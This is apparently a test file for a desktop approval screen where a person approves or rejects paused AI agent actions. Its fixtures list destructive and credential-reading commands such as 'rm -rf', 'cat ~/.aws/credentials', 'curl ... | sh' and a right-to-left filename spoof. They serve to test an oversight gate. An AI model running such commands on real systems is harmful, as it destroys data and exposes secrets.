import { act, cleanup, fireEvent, render, screen, within } from '@testing-library/react';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import type {
  EscalationChannelState,
  PendingEscalation,
  ResolveResult,
} from '../../../../common/escalations.js';
import { buildControlRoomModel } from '../../../model/index.js';
import type { InstallState } from '../../../model/install-state.js';
import { auditRow } from '../../../test/fake-bridge.js';
import { stubListViewport } from '../../../test/layout.js';
import { ChannelBanner } from '../../banners/channel-banner.js';
import { CountdownBar } from './countdown-bar.js';
import { DecideButtons, type ResolveEscalation } from './decide-buttons.js';
import { EscalationModal } from './escalation-modal.js';
import { ARMING_MS } from './use-arming.js';
import { PromptDetails, WholeTextContext, type LoadWholeText } from './prompt-details.js';
import { ChannelStatus, Escalations } from './escalations.js';

/**
 * Fixed instant behind the offsets. It does not change the clock: a test whose component reads the
 * time itself has to install fake timers and call setSystemTime with it.
 */
const NOW = Date.parse('2026-01-05T14:00:00.000Z');

function at(offsetMs: number): string {
  return new Date(NOW + offsetMs).toISOString();
}

function prompt(fields: Partial<PendingEscalation> = {}): PendingEscalation {
  return {
    decisionId: 'd-1',
    decisionClass: 'destructive-shell',
    explanation: 'Deletes files outside the project directory',
    actionSummary: 'rm -rf ~/projects/old-site',
    receivedAt: at(-30_000),
    expiresAt: at(30_000),
    arrival: 1,
    ...fields,
  };
}

function channel(fields: Partial<EscalationChannelState> = {}): EscalationChannelState {
  return {
    attached: true,
    socketPath: '/home/dev/.config/tarvenn/prompts.sock',
    socketPresent: true,
    pending: [],
    heldBack: 0,
    readAt: at(0),
    ...fields,
  };
}

/** A resolve whose answers the test hands out one by one. */
function manualResolve() {
  // Calls wait here in the order they were made. `answer` and `fail` take the oldest one, so after
  // presses on two prompts the first answer settles the first prompt's request and the next one
  // the other's.
  const waiting: {
    request: unknown;
    settle: (answer: ResolveResult) => void;
    fail: (error: unknown) => void;
  }[] = [];
  // Each call returns a promise that stays pending until its stored `settle` or `fail` is run,
  // which keeps the buttons busy for as long as the test wants to look at them.
  const resolve = vi.fn<ResolveEscalation>(
    (request) => new Promise((settle, fail) => waiting.push({ request, settle, fail })),
  );
  return {
    resolve,
    // The value is `unknown`, cast on the way in, so that replies which break the ResolveResult
    // type, such as null, can be sent too. The async act waits for the component's reaction to the
    // settled promise before the test reads the screen.
    answer: async (value: unknown) => {
      const call = waiting.shift();
      if (!call) throw new Error('no resolve call is waiting');
      await act(async () => call.settle(value as ResolveResult));
    },
    fail: async (error: unknown) => {
      const call = waiting.shift();
      if (!call) throw new Error('no resolve call is waiting');
      await act(async () => call.fail(error));
    },
  };
}

afterEach(() => {
  cleanup();
  vi.useRealTimers();
});

describe('CountdownBar', () => {
  // Fill is the time left over the whole window, which here starts 14 s before NOW. With 16 s left
  // that is 16 / (14 + 16) = 53.33 %, and with 14.2 s left 14.2 / 28.2 = 50.35 %. Seconds round
  // up, so 14.2 reads 15s and 0.1 still reads 1s. The tone turns to block at 15 s; an expiry that
  // does not parse reads as a dash, with an empty bar and the escalate tone.
  it.each([
    ['16 s left', at(16_000), '16s', 'escalate', '53.33'],
    ['exactly 15 s left', at(15_000), '15s', 'block', '51.72'],
    ['14.2 s left rounds up', at(14_200), '15s', 'block', '50.35'],
    ['0.1 s left', at(100), '1s', 'block', '0.71'],
    ['past the expiry', at(-1_500), '0s', 'block', '0'],
    ['an expiry that does not parse', 'in a minute', '-', 'escalate', '0'],
    ['an empty expiry', '', '-', 'escalate', '0'],
  ])('%s (expires %j) reads %j in the %s tone', (_case, expiresAt, text, tone, fillPercent) => {
    render(<CountdownBar prompt={prompt({ receivedAt: at(-14_000), expiresAt })} now={NOW} />);
    expect(screen.getByText('Blocks automatically if unanswered')).toBeInTheDocument();
    expect(screen.getByTestId('countdown-value')).toHaveTextContent(new RegExp(`^${text}$`));
    expect(screen.getByTestId('countdown-value').closest('.countdown')).toHaveAttribute('data-tone', tone);
    const width = parseFloat(screen.getByTestId('countdown-fill').style.width);
    expect(width).toBeCloseTo(parseFloat(fillPercent), 1);
  });

  it('shows an empty bar when the received time does not parse, with the seconds still counting', () => {
    render(<CountdownBar prompt={prompt({ receivedAt: 'unknown', expiresAt: at(40_000) })} now={NOW} />);
    expect(screen.getByTestId('countdown-value')).toHaveTextContent('40s');
    expect(screen.getByTestId('countdown-fill').style.width).toBe('0%');
  });

  it('never fills past the whole bar when the clock is behind the received time', () => {
    // Here 20 s are left of a window of 15 s (from +5 s to +20 s). The plain ratio would be 133 %,
    // so the bar has to be capped at 100 %.
    render(<CountdownBar prompt={prompt({ receivedAt: at(5_000), expiresAt: at(20_000) })} now={NOW} />);
    expect(screen.getByTestId('countdown-fill').style.width).toBe('100%');
  });
});

describe('DecideButtons', () => {
  it('sends one request for a double press, shows which answer is going out, and clears busy at the end', async () => {
    const resolve = manualResolve();
    render(
      <DecideButtons
        prompt={prompt({ decisionId: 'd-7' })}
        resolveEscalation={resolve.resolve}
        armingMs={0}
      />,
    );
    const buttons = screen.getAllByRole('button');
    expect(buttons.map((button) => button.textContent)).toEqual(['Reject', 'Approve']);

    fireEvent.click(screen.getByRole('button', { name: 'Approve' }));
    fireEvent.click(screen.getByRole('button', { name: 'Approving...' }));
    fireEvent.click(screen.getByRole('button', { name: 'Reject' }));
    expect(resolve.resolve).toHaveBeenCalledTimes(1);
    expect(resolve.resolve).toHaveBeenCalledWith({
      decisionId: 'd-7',
      decision: 'APPROVE',
      shown: {
        arrival: 1,
        actionSummary: 'rm -rf ~/projects/old-site',
        decisionClass: 'destructive-shell',
        explanation: 'Deletes files outside the project directory',
        expiresAt: at(30_000),
      },
    });
    expect(screen.getByRole('button', { name: 'Reject' })).toBeDisabled();
    expect(screen.getByRole('button', { name: 'Approving...' })).toBeDisabled();

    await resolve.answer({ ok: true });
    expect(screen.getByRole('button', { name: 'Approve' })).toBeEnabled();
    expect(screen.getByRole('button', { name: 'Reject' })).toBeEnabled();
    expect(screen.queryByRole('alert')).toBeNull();
  });

  it.each([
    [
      'an error answer',
      { ok: false, error: 'Unknown or already-resolved escalation.' },
      'Unknown or already-resolved escalation.',
    ],
    [
      'an error answer without text',
      { ok: false },
      'Could not send the decision. The runtime fails closed (block).',
    ],
    [
      'an answer that is not a result',
      null,
      'Could not send the decision. The runtime fails closed (block).',
    ],
  ])('shows %s under the buttons and lets the user press again', async (_case, answer, text) => {
    const resolve = manualResolve();
    render(<DecideButtons prompt={prompt()} resolveEscalation={resolve.resolve} armingMs={0} />);
    fireEvent.click(screen.getByRole('button', { name: 'Reject' }));
    expect(screen.getByRole('button', { name: 'Rejecting...' })).toBeDisabled();
    await resolve.answer(answer);
    expect(screen.getByRole('alert')).toHaveTextContent(text);
    expect(screen.getByRole('button', { name: 'Reject' })).toBeEnabled();

    // A new press clears the old line while it runs.
    fireEvent.click(screen.getByRole('button', { name: 'Approve' }));
    expect(screen.queryByRole('alert')).toBeNull();
    expect(resolve.resolve).toHaveBeenLastCalledWith(
      expect.objectContaining({ decisionId: 'd-1', decision: 'APPROVE' }),
    );
  });

  it('shows the message of a failed call', async () => {
    const resolve = manualResolve();
    render(<DecideButtons prompt={prompt()} compact resolveEscalation={resolve.resolve} armingMs={0} />);
    fireEvent.click(screen.getByRole('button', { name: 'Approve' }));
    await resolve.fail(new Error('the service is not answering'));
    expect(screen.getByRole('alert')).toHaveTextContent('the service is not answering');
    expect(screen.getByRole('button', { name: 'Approve' })).toBeEnabled();
  });

  it('keeps the keyboard on the pressed button once the answer is in', async () => {
    const resolve = manualResolve();
    render(<DecideButtons prompt={prompt()} resolveEscalation={resolve.resolve} armingMs={0} />);
    const approve = screen.getByRole('button', { name: 'Approve' });
    approve.focus();
    fireEvent.click(approve);
    // A disabled button loses the focus in a real browser.
    approve.blur();
    // The answer enables the button again, and the component must then give it the focus back
    // itself, because a button that was disabled and blurred does not regain it by being enabled.
    await resolve.answer({ ok: false, error: 'Unknown or already-resolved escalation.' });
    expect(screen.getByRole('button', { name: 'Approve' })).toHaveFocus();
  });
});

describe('EscalationModal', () => {
  // Places the modal beside a `nav` inside one parent, so there is something outside the overlay
  // to be made inert. The `onDefer` spy is returned with the render result; a test that needs to
  // see requests passes its own resolve.
  function renderModal(
    fields: { othersPending?: number; prompt?: PendingEscalation; resolve?: ResolveEscalation } = {},
  ) {
    const onDefer = vi.fn();
    const view = render(
      <div className="app">
        <nav>
          <button type="button">Overview</button>
        </nav>
        <EscalationModal
          prompt={fields.prompt ?? prompt()}
          othersPending={fields.othersPending ?? 0}
          onDefer={onDefer}
          resolveEscalation={fields.resolve ?? manualResolve().resolve}
        />
      </div>,
    );
    return { ...view, onDefer };
  }

  it('is a modal dialog with the prompt, focused on open, with no close control', () => {
    renderModal();
    const dialog = screen.getByRole('dialog', { name: 'Approval required' });
    expect(dialog).toHaveAttribute('aria-modal', 'true');
    expect(dialog).toHaveAccessibleDescription(
      'Tarvenn paused an agent action that needs your decision. The agent is waiting.',
    );
    expect(dialog).toHaveFocus();
    expect(within(dialog).getByText('rm -rf ~/projects/old-site')).toHaveClass('mono');
    expect(within(dialog).getByText('destructive-shell')).toHaveAttribute('data-tone', 'escalate');
    expect(within(dialog).getByText('Deletes files outside the project directory')).toBeInTheDocument();
    expect(dialog).toHaveTextContent('No answer means this action is blocked (fail-closed).');
    expect(within(dialog).getByText('blocked')).toHaveClass('tone-text-block');
    // Comparing the full list in order is what proves that there is no close button: an extra one
    // would break the match.
    expect(
      within(dialog)
        .getAllByRole('button')
        .map((button) => button.textContent),
    ).toEqual(['Reject', 'Approve', 'Decide on the Escalations page']);
    expect(dialog).not.toHaveTextContent('more pending');
  });

  it.each([
    [1, '1 more pending'],
    [2, '2 more pending'],
  ])('with %i other prompts reads %j', (othersPending, text) => {
    renderModal({ othersPending });
    expect(screen.getByRole('dialog')).toHaveTextContent(text);
  });

  it('makes the window beneath inert while open and gives it back on close', () => {
    // This button sits directly in the body, outside the rendered tree, so it survives the
    // unmount. It holds the focus when the modal mounts, and is therefore the element the modal
    // notes and returns the focus to.
    const outside = document.createElement('button');
    document.body.append(outside);
    outside.focus();
    const view = renderModal();
    const nav = view.container.querySelector('nav');
    expect(nav).toHaveAttribute('inert');
    expect(screen.getByRole('dialog')).toHaveFocus();

    // Unmounting has to lift the inert marks before the focus goes back, since an inert element
    // cannot take focus in a browser.
    view.unmount();
    expect(nav).not.toHaveAttribute('inert');
    expect(outside).toHaveFocus();
    outside.remove();
  });

  it('keeps Tab inside the dialog', () => {
    vi.useFakeTimers();
    renderModal();
    // Reject has to be enabled first: a disabled button cannot take the focus, so the wrap from
    // the last control could not land on it.
    act(() => vi.advanceTimersByTime(ARMING_MS));
    const dialog = screen.getByRole('dialog');
    const defer = screen.getByRole('button', { name: 'Decide on the Escalations page' });
    defer.focus();
    // A synthetic key event does not move the focus by itself, so each move seen here is made by
    // the trap: forward from the last button to the first, back from the first to the last.
    fireEvent.keyDown(defer, { key: 'Tab' });
    expect(screen.getByRole('button', { name: 'Reject' })).toHaveFocus();
    fireEvent.keyDown(screen.getByRole('button', { name: 'Reject' }), { key: 'Tab', shiftKey: true });
    expect(defer).toHaveFocus();
    dialog.focus();
    fireEvent.keyDown(dialog, { key: 'Tab', shiftKey: true });
    expect(defer).toHaveFocus();
  });

  it('counts down on its own 250 ms clock and takes the BLOCK tone at 15 s', () => {
    vi.useFakeTimers();
    vi.setSystemTime(NOW);
    // With rounding up, 16.1 s reads 17s. One tick of 250 ms leaves 15.85 s, read as 16s, and
    // another second 14.85 s, read as 15s, where the tone changes. A tick slower than 250 ms would
    // still show 17s at the first check.
    renderModal({ prompt: prompt({ expiresAt: at(16_100) }) });
    const value = () => screen.getByTestId('countdown-value');
    expect(value()).toHaveTextContent('17s');
    act(() => vi.advanceTimersByTime(250));
    expect(value()).toHaveTextContent('16s');
    expect(value().closest('.countdown')).toHaveAttribute('data-tone', 'escalate');
    act(() => vi.advanceTimersByTime(1_000));
    expect(value()).toHaveTextContent('15s');
    expect(value().closest('.countdown')).toHaveAttribute('data-tone', 'block');
    act(() => vi.advanceTimersByTime(20_000));
    expect(value()).toHaveTextContent('0s');
    expect(screen.getByTestId('countdown-fill').style.width).toBe('0%');
  });

  it('shows an invisible reordering character as its code point, so the action reads as it was sent', () => {
    renderModal({
      prompt: prompt({ actionSummary: 'open invoice\u202Efdp.exe', explanation: 'Opens\u200B a file' }),
    });
    // Matched by class because the text is split: the code point mark is an element of its own
    // inside the action, so a plain string query would not find the whole as one text.
    const action = screen.getByText((_, node) => node?.classList.contains('prompt-action') ?? false);
    expect(action.textContent).toBe('open invoice⟨U+202E⟩fdp.exe');
    expect(within(action).getByText('⟨U+202E⟩')).toHaveClass('invisible-mark');
    expect(screen.getByRole('dialog').textContent).not.toMatch(/[\u202E\u200B]/);
  });

  it('puts the prompt off through the defer action and nothing else', () => {
    const resolve = manualResolve();
    const { onDefer } = renderModal({ resolve: resolve.resolve });
    fireEvent.click(screen.getByRole('button', { name: 'Decide on the Escalations page' }));
    expect(onDefer).toHaveBeenCalledTimes(1);
    expect(resolve.resolve).not.toHaveBeenCalled();
  });
});

describe('ChannelBanner', () => {
  const TEXT =
    'Escalation approvals are not attached - the runtime is blocking every escalation automatically (fail-closed). Reconnecting...';

  // The flags form a small truth table: only detached with the socket present gives the banner. A
  // null state, as before the first snapshot, gives none.
  it.each([
    ['before any snapshot', null, false],
    ['while attached', channel({ attached: true, socketPresent: true }), false],
    ['while detached with the socket present', channel({ attached: false, socketPresent: true }), true],
    ['while detached with no socket', channel({ attached: false, socketPresent: false }), false],
  ])('%s: shown %s', (_case, state, shown) => {
    render(<ChannelBanner state={state} />);
    if (shown) {
      expect(screen.getByRole('status')).toHaveTextContent(TEXT);
      expect(screen.getByRole('status')).toHaveClass('tone-escalate');
    } else {
      expect(screen.queryByText(TEXT)).toBeNull();
    }
  });
});

describe('ChannelStatus', () => {
  it.each<[string, EscalationChannelState | null, string, string, string, InstallState?]>([
    [
      'no snapshot yet',
      null,
      'neutral',
      'Runtime prompt socket not found',
      'The runtime does not appear to be running, so there is nothing to approve. When Claude Code cannot reach the runtime at all, the bridge fails closed on its own.',
    ],
    [
      'attached',
      channel({ attached: true }),
      'allow',
      'Approval channel attached',
      'Escalations pause the agent and ask you here. No answer within the countdown means the action is blocked (fail-closed).',
    ],
    [
      'detached with the socket present',
      channel({ attached: false, socketPresent: true }),
      'escalate',
      'Approval channel not attached - reconnecting',
      'The runtime is blocking every escalation automatically (fail-closed, no approver) until this app reattaches.',
    ],
    [
      'detached with no socket',
      channel({ attached: false, socketPresent: false }),
      'neutral',
      'Runtime prompt socket not found',
      'The runtime does not appear to be running, so there is nothing to approve. When Claude Code cannot reach the runtime at all, the bridge fails closed on its own.',
    ],
    [
      'no socket, and Tarvenn not installed (no hook left to fail closed)',
      channel({ attached: false, socketPresent: false }),
      'neutral',
      'Tarvenn is not installed',
      'No Tarvenn runtime runs on this machine, so nothing asks for your approval here. Install Tarvenn and connect an agent on Setup to be asked.',
      'not-installed',
    ],
    [
      'no socket, installed with nothing connected',
      channel({ attached: false, socketPresent: false }),
      'neutral',
      'No agent connected yet',
      'The Tarvenn runtime is not running, so nothing asks for your approval here. Connect an agent on Setup; its escalations then ask here.',
      'nothing-connected',
    ],
    [
      'no snapshot on a development platform',
      null,
      'neutral',
      'No Tarvenn runtime on Linux',
      'Linux is a development platform, so nothing asks for your approval here. `npm run demo` shows escalations against a stand-in runtime.',
      'development',
    ],
  ])('%s', (_case, state, tone, label, detail, installState = 'in-use') => {
    const { container } = render(<ChannelStatus channel={state} installState={installState} />);
    expect(screen.getByRole('heading', { name: label })).toBeInTheDocument();
    expect(screen.getByText(detail)).toBeInTheDocument();
    expect(container.querySelector('.tone-dot')).toHaveAttribute('data-tone', tone);
    const socketLine = screen.queryByText(/^prompt socket: /);
    if (state) {
      expect(socketLine).toHaveTextContent(`prompt socket: ${state.socketPath}`);
      expect(socketLine).toHaveAttribute('title', state.socketPath);
    } else {
      expect(socketLine).toBeNull();
    }
  });

  it.each([
    ['attached', channel({ attached: true })],
    ['detached', channel({ attached: false, socketPresent: true })],
  ])('while monitoring, %s, says escalations are recorded, not blocked', (_case, state) => {
    render(<ChannelStatus channel={state} monitoring />);
    screen.getByRole('heading', { name: 'Monitoring only - escalations are recorded, not asked' });
    expect(screen.getByRole('region', { name: 'Approval channel' }).textContent).not.toMatch(/fail-closed/);
  });
});

describe('Escalations screen', () => {
  let restoreViewport: () => void;
  beforeEach(() => {
    // jsdom does no layout, so the list viewport is stubbed before each render; the returned
    // function is kept to undo the stub after each test, so that it does not leak into the next.
    restoreViewport = stubListViewport();
  });
  afterEach(() => restoreViewport());

  // Verdicts are picked from a feed and resolutions from audit rows, as escalation-lists.ts shows.
  // Building the model from the same `rows` that are passed beside it keeps both cards on one
  // chain.
  function renderScreen(
    rows: ReturnType<typeof auditRow>[],
    state: EscalationChannelState | null,
    resolve?: ResolveEscalation,
  ) {
    return render(
      <Escalations
        model={buildControlRoomModel(rows)}
        rows={rows}
        channel={state}
        resolveEscalation={resolve ?? manualResolve().resolve}
      />,
    );
  }

  function card(name: string) {
    return screen.getByRole('region', { name });
  }

  it('shows every empty state with muted zero counts', () => {
    // One ALLOW row makes the chain non-empty, so the empty texts must come from filtering and not
    // from having no rows at all.
    renderScreen([auditRow({ decision: 'ALLOW' })], null);
    expect(screen.getByRole('heading', { level: 1, name: 'Escalations' })).toBeInTheDocument();
    expect(
      screen.getByText(
        'Actions the runtime paused for your decision, and how past escalations were resolved.',
      ),
    ).toBeInTheDocument();
    expect(card('Awaiting your decision')).toHaveTextContent(
      'Nothing is waiting on you. When a governed action escalates, it appears here (and as a prompt on whatever page is open) until you decide or it blocks on timeout.',
    );
    expect(card('Escalation verdicts')).toHaveTextContent(
      'No ESCALATE decisions recorded on this chain yet.',
    );
    expect(card('Resolutions')).toHaveTextContent(
      'No escalation resolutions recorded yet. Each pending escalation ends here as approved (ALLOW) or blocked (rejected, timed out, or no approver attached).',
    );
    for (const name of ['Awaiting your decision', 'Escalation verdicts', 'Resolutions']) {
      expect(within(card(name)).getByLabelText(`${name}: 0`)).toHaveClass('dim');
    }
  });

  it('lists every pending prompt with its own buttons and countdown, deferred or not', async () => {
    vi.useFakeTimers();
    vi.setSystemTime(NOW);
    const resolve = manualResolve();
    const pending = [
      prompt({ decisionId: 'd-1', actionSummary: 'git push --force origin main' }),
      prompt({ decisionId: 'd-2', actionSummary: 'cat ~/.aws/credentials', expiresAt: 'whenever' }),
    ];
    renderScreen([], channel({ pending }), resolve.resolve);
    const awaiting = card('Awaiting your decision');
    expect(within(awaiting).getByLabelText('Awaiting your decision: 2')).toHaveClass('tone-text-escalate');
    const rows = within(awaiting).getAllByRole('listitem');
    expect(rows.map((row) => row.getAttribute('aria-label'))).toEqual([
      'git push --force origin main',
      'cat ~/.aws/credentials',
    ]);
    const [first, second] = rows as [HTMLElement, HTMLElement];
    expect(within(second).getByTestId('countdown-value')).toHaveTextContent('-');
    act(() => vi.advanceTimersByTime(ARMING_MS));

    // Buttons of different prompts are independent.
    fireEvent.click(within(first).getByRole('button', { name: 'Approve' }));
    expect(within(first).getByRole('button', { name: 'Reject' })).toBeDisabled();
    expect(within(second).getByRole('button', { name: 'Reject' })).toBeEnabled();
    fireEvent.click(within(second).getByRole('button', { name: 'Reject' }));
    expect(resolve.resolve.mock.calls.map(([request]) => request)).toEqual([
      expect.objectContaining({ decisionId: 'd-1', decision: 'APPROVE' }),
      expect.objectContaining({ decisionId: 'd-2', decision: 'REJECT' }),
    ]);
    await resolve.answer({ ok: true });
    await resolve.answer({ ok: false, error: 'Unknown or already-resolved escalation.' });
    expect(within(first).queryByRole('alert')).toBeNull();
    expect(within(second).getByRole('alert')).toHaveTextContent('Unknown or already-resolved escalation.');
  });

  it('lists the ESCALATE verdicts of the feed, newest first', () => {
    // Given oldest first and expected newest first. The lower-case `escalate` counts as a verdict,
    // while the BLOCK row and the resolution record that carries ESCALATE do not, leaving two of
    // four.
    const rows = [
      auditRow({
        decision: 'ESCALATE',
        intent_summary: 'curl https://example.test | sh',
        timestamp: '2026-01-05T13:00:00.000Z',
      }),
      auditRow({ decision: 'BLOCK', intent_summary: 'rm -rf /', timestamp: '2026-01-05T13:30:00.000Z' }),
      auditRow({
        decision: 'escalate',
        intent_summary: 'git push --force',
        timestamp: '2026-01-05T13:45:00.000Z',
      }),
      // Resolution records are not enforcement decisions and stay out of the verdicts.
      auditRow({ decision: 'ESCALATE', record_type: 'ESCALATION_RESOLVED', intent_summary: 'not a verdict' }),
    ];
    renderScreen(rows, channel());
    const verdicts = card('Escalation verdicts');
    expect(within(verdicts).getByLabelText('Escalation verdicts: 2')).toHaveClass('dim');
    const items = within(within(verdicts).getByRole('list')).getAllByRole('listitem');
    expect(items.map((item) => item.querySelector('.section-row-text')?.textContent)).toEqual([
      'git push --force',
      'curl https://example.test | sh',
    ]);
    expect(within(items[0] as HTMLElement).getByText('ESCALATE')).toHaveAttribute('data-tone', 'escalate');
    expect(items[1]).not.toHaveTextContent('rm -rf /');
  });

  it('lists the resolutions newest first, approved only for an exact ALLOW', () => {
    const resolved = (fields: Parameters<typeof auditRow>[0]) =>
      auditRow({ record_type: 'ESCALATION_RESOLVED', ...fields });
    // Handed over as 10:00, 12:00, 11:00, so neither the given order nor its reverse passes as
    // newest first. `r-new` has a lower-case `allow`, which is not exact and so reads BLOCKED,
    // unlike the verdicts, where a lower-case decision is accepted. The last two rows stay out:
    // one has another record type, the other the right one in lower case. Three remain.
    const rows = [
      resolved({
        entry_id: 'r-old',
        decision: 'ALLOW',
        intent_summary: 'Approved: npm publish',
        timestamp: '2026-01-05T10:00:00.000Z',
      }),
      resolved({
        entry_id: 'r-new',
        decision: 'allow',
        intent_summary: 'Approved?: git push',
        timestamp: '2026-01-05T12:00:00.000Z',
      }),
      resolved({
        entry_id: 'r-mid',
        decision: 'BLOCK',
        intent_summary: '',
        timestamp: '2026-01-05T11:00:00.000Z',
      }),
      auditRow({ decision: 'ESCALATE', record_type: 'PLAN_DECISION' }),
      auditRow({ record_type: 'escalation_resolved' }),
    ];
    renderScreen(rows, channel());
    const resolutions = card('Resolutions');
    expect(within(resolutions).getByLabelText('Resolutions: 3')).toHaveClass('dim');
    const items = within(within(resolutions).getByRole('list')).getAllByRole('listitem');
    expect(items.map((item) => item.querySelector('[data-entry-id]')?.getAttribute('data-entry-id'))).toEqual(
      ['r-new', 'r-mid', 'r-old'],
    );
    const outcome = (item: HTMLElement | undefined) => item?.querySelector('.decision-badge');
    expect(outcome(items[0])).toHaveTextContent('BLOCKED');
    expect(outcome(items[0])).toHaveAttribute('data-tone', 'block');
    expect(items[1]).toHaveTextContent('Escalation resolved');
    expect(outcome(items[2])).toHaveTextContent('APPROVED');
    expect(outcome(items[2])).toHaveAttribute('data-tone', 'allow');
  });
});

describe('PromptDetails: what the person reads', () => {
  const boxOf = (action: string, fields: Partial<PendingEscalation> = {}, load?: LoadWholeText) =>
    render(
      <WholeTextContext.Provider value={load ?? null}>
        <PromptDetails prompt={prompt({ actionSummary: action, ...fields })} />
      </WholeTextContext.Provider>,
    ).container;

  it('marks every line feed and says how far a long action runs', () => {
    const box = boxOf(`ls -la${'\n'.repeat(50)}; rm -rf ~`);
    expect(box.querySelectorAll('.prompt-action .line-mark')).toHaveLength(50);
    expect(screen.getByTestId('prompt-cue')).toHaveTextContent(
      'The action runs to 51 lines: scroll the box to read it to the end.',
    );
    cleanup();
    boxOf('npm test');
    expect(screen.queryByTestId('prompt-cue')).toBeNull();
  });

  it('shows an action with right-to-left letters again in its logical order, with a chip saying so', () => {
    const box = boxOf('chmod 777 \u05D0 644 /etc/shadow');
    expect(screen.getByText('Holds right-to-left text')).toBeInTheDocument();
    const logical = box.querySelector('.prompt-logical-text')!;
    expect(logical.getAttribute('dir')).toBe('ltr');
    expect(logical.textContent).toBe('chmod 777 \u05D0 644 /etc/shadow');
    cleanup();
    boxOf('chmod 777 644 /etc/shadow');
    expect(screen.queryByText('Holds right-to-left text')).toBeNull();
  });

  it('says when the push carried only the beginning, and fetches the whole action on demand', async () => {
    const whole = 'a'.repeat(6000) + '\n; rm -rf ~';
    const load = vi.fn<LoadWholeText>(async () => ({ ok: true, actionSummary: whole, explanation: 'why' }));
    boxOf(
      whole.slice(0, 4000),
      {
        decisionId: 'd-9',
        arrival: 4,
        whole: { actionChars: whole.length, actionLines: 2, explanationChars: 3 },
      },
      load,
    );
    expect(screen.getByTestId('prompt-cue')).toHaveTextContent(
      `Shown in part: the first 4,000 of ${(6011).toLocaleString()} characters, 2 lines in all.`,
    );
    await act(async () => {
      fireEvent.click(screen.getByRole('button', { name: 'Show the whole action' }));
    });
    expect(load).toHaveBeenCalledWith({ decisionId: 'd-9', arrival: 4 });
    expect(document.querySelector('.prompt-action')!.textContent).toBe(whole.replace('\n', '↵\n'));
    expect(screen.getByTestId('prompt-cue')).toHaveTextContent(/^2 lines$/);
  });
});
